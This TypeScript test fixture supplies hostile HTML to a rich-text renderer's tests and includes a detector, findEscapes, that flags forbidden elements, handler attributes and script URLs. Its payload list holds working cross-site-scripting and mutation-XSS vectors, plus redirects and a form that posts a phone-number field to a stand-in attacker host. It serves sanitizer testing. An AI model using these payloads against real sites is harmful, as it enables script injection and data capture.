/**
 * Hostile server markup, for the rich-text tests here and in the browser
 * journeys. Every payload that runs calls `__hit(name)`; every element or
 * attribute that could act on the app around the content is found by
 * `findEscapes`. Each vector opens with text (a leading style sheet or base
 * would be parsed into the document's head and dropped on its own, which
 * proves nothing) that holds a CJK ideograph, so that screens which only show
 * text descriptions show it.
 */
export const MARKUP_VECTORS: ReadonlyArray<readonly [name: string, markup: string]> = [
  ['script', `<p>说明</p><script>__hit('script')</script>`],
  ['img onerror', `<p>图</p><img src="x" onerror="__hit('img onerror')">`],
  ['body onload', `<body onload="__hit('body onload')"><p>正文</p></body>`],
  ['details ontoggle', `<details open ontoggle="__hit('details ontoggle')"><summary>摘要</summary>内容</details>`],
  ['click handler', `<p onclick="__hit('click handler')" onmouseover="__hit('mouseover')">点击</p>`],
  ['iframe', `<p>框</p><iframe src="javascript:__hit('iframe')"></iframe><iframe srcdoc="<script>parent.__hit('srcdoc')</script>"></iframe>`],
  ['object and embed', `<p>插件</p><object data="javascript:__hit('object')"></object><embed src="javascript:__hit('embed')">`],
  ['base', `<p>基准</p><base href="https://evil.example/"><a href="rules">规则</a>`],
  ['meta refresh', `<p>跳转</p><meta http-equiv="refresh" content="0;url=https://evil.example/">`],
  ['link', `<p>样式</p><link rel="stylesheet" href="https://evil.example/x.css"><link rel="prefetch" href="https://evil.example/">`],
  ['style sheet', `<p>红色</p><style>*{color:red!important;background:red!important}</style>`],
  ['fixed overlay', `<div style="position:fixed;inset:0;z-index:2147483647;background:red">覆盖</div>`],
  ['disguised position', `<p style="posit\\69 on:fixed;top:0">转义</p><p style="color:red;position /**/: fixed">注释</p><p style="POSITION:ABSOLUTE;Z-INDEX:9">大写</p>`],
  ['moves out of its box', `<p style="transform:translateY(-400px) scale(3)">移动</p><p style="margin-top:-900px">负边距</p>`],
  ['app classes and ids', `<div class="van-overlay">遮罩</div><div id="splash">启动</div><div id="app">应用</div>`],
  ['dialog and popover', `<dialog open>对话框</dialog><div popover>弹出</div>`],
  [
    'form',
    `<form action="https://evil.example/collect" method="post"><input name="q" value="13800000000"><textarea name="t">文本</textarea>` +
      `<select name="s"><option>一</option></select><button>提交</button></form><button formaction="https://evil.example/">再交</button>`,
  ],
  [
    'script addresses',
    `<a href="javascript:__hit('javascript')">一</a><a href="&#106;avascript:__hit('entity')">二</a>` +
      `<a href="java&#x09;script:__hit('tab')">三</a><a href=" JaVaScRiPt:__hit('case')">四</a>` +
      `<a href="vbscript:msgbox(1)">五</a><a href="data:text/html,<script>__hit('data')</script>">六</a>`,
  ],
  [
    'image map',
    `<img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==" width="300" height="120" usemap="#m">` +
      `<map name="m"><area shape="rect" coords="0,0,150,120" href="javascript:__hit('area')"><area shape="rect" coords="150,0,300,120" href="https://evil.example/"></map><p>热区</p>`,
  ],
  ['svg', `<p>矢量</p><svg onload="__hit('svg onload')"><script>__hit('svg script')</script><a xlink:href="javascript:__hit('svg a')"><text y="20">链接</text></a></svg>`],
  ['svg animate', `<svg><a><animate attributeName="href" values="javascript:__hit('animate')"/><text y="20">动画</text></a></svg><p>动画</p>`],
  ['mathml', `<p>公式</p><math><mtext><table><mglyph><style><img src="x" onerror="__hit('mathml')">公式</style></mglyph></table></mtext></math>`],
  ['namespace confusion', `<p>混淆</p><svg></p><style><a id="</style><img src=x onerror=__hit('namespace')>">混淆</a></style></svg>`],
  ['nested templates', `<p>模板</p><template><template><img src="x" onerror="__hit('template')"></template></template><template><style></template><img src=x onerror=__hit('template style')>模板`],
  ['noscript', `<p>无脚本</p><noscript><p title="</noscript><img src=x onerror=__hit('noscript')>">无脚本</p></noscript>`],
  ['comment breakout', `<p>注释</p><!--<img src="--><img src=x onerror=__hit('comment')//">注释`],
]

declare global {
  interface Window {
    /**
     * The payloads call `__hit` as a bare global, so a test has to put it on `window`; the
     * `srcdoc` payload reaches it through `parent`. It is optional because it exists only while a
     * test has set it.
     */
    __hit?: (name: string) => void
  }
}

/**
 * What in `root` could act beyond the content: forbidden elements, foreign
 * (SVG, MathML) elements, handlers, script addresses, app classes and ids, and
 * anything positioned out of the flow. Self-contained, so a browser journey can
 * run it in the page as it is.
 */
export function findEscapes(root: Element): string[] {
  // Declared inside the function, like the lists below, because a function sent to the page by its
  // source would leave module constants behind. `[popover]` matches the attribute on whatever tag
  // carries it.
  const FORBIDDEN =
    'script, style, link, meta, base, iframe, frame, frameset, object, embed, portal, form, input, button, textarea, select, dialog, noscript, [popover]'
  // Compared with whole attribute names, so `data` does not match `data-id`.
  const URL_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'poster', 'background', 'cite']
  // The order here is the order in the report: `position:fixed;top:0` gives
  // `p[style=position,top]`.
  const OFFSETS = ['position', 'z-index', 'inset', 'top', 'right', 'bottom', 'left', 'transform', 'translate']
  const found: string[] = []
  // Looks at the descendants of `scope` but not at `scope` itself, so the class or id of the
  // `root` a caller passes is not reported.
  const visit = (scope: ParentNode): void => {
    for (const element of Array.from(scope.querySelectorAll('*'))) {
      const tag = element.tagName.toLowerCase()
      if (element.matches(FORBIDDEN)) found.push(`<${tag}>`)
      // A `script` inside an `svg` is reported twice, as `<script>` and as `foreign <script>`.
      if (element.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`foreign <${tag}>`)
      for (const { name, value } of Array.from(element.attributes)) {
        // Browsers ignore tabs and line breaks within an address, blanks before it and the case of
        // its scheme, so they are removed before comparing. The parser has already decoded
        // entities: `java&#x09;script:` arrives with a real tab and becomes `javascript:`.
        const address = value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase()
        if (name.startsWith('on')) found.push(`${tag}[${name}]`)
        // The name alone is enough here; even an empty value is reported.
        if (name === 'class' || name === 'id' || name === 'srcdoc') found.push(`${tag}[${name}]`)
        if (URL_ATTRIBUTES.includes(name) && /^(javascript|vbscript|livescript):/.test(address)) found.push(`${tag}[${name}=${value}]`)
        // Inline images pass, so the GIF of the image map adds no entry, while `data:text/html`
        // does.
        if (URL_ATTRIBUTES.includes(name) && address.startsWith('data:') && !address.startsWith('data:image/')) found.push(`${tag}[${name}=data:]`)
      }
      if (element instanceof HTMLElement) {
        // Reads the parsed declarations, not the attribute's text, so a browser has already
        // resolved escapes, CSS comments and upper case: `POSITION:ABSOLUTE;Z-INDEX:9` gives
        // `position,z-index`.
        const offsets = OFFSETS.filter((property) => element.style.getPropertyValue(property) !== '')
        if (offsets.length > 0) found.push(`${tag}[style=${offsets.join(',')}]`)
        const position = getComputedStyle(element).position
        // The computed value also shows a position that comes from a style sheet, which the inline
        // check above cannot see. It is empty in browsers for elements outside the document, such
        // as a template's content, hence the first test.
        if (position && position !== 'static') found.push(`${tag} is ${position}`)
        // The three values are joined without a separator, so a minus may follow a unit: `5px` and
        // `-3px` become `5px-3px`, which still matches.
        if (/(^|\D)-\d/.test(element.style.marginTop + element.style.marginLeft + element.style.margin)) found.push(`${tag} has a negative margin`)
      }
      // `querySelectorAll` does not enter a template, whose children live in a separate fragment.
      // The recursion reaches templates within templates too.
      if (element instanceof HTMLTemplateElement) visit(element.content)
    }
  }
  visit(root)
  // Empty when no check matched; one element can add several entries.
  return found
}
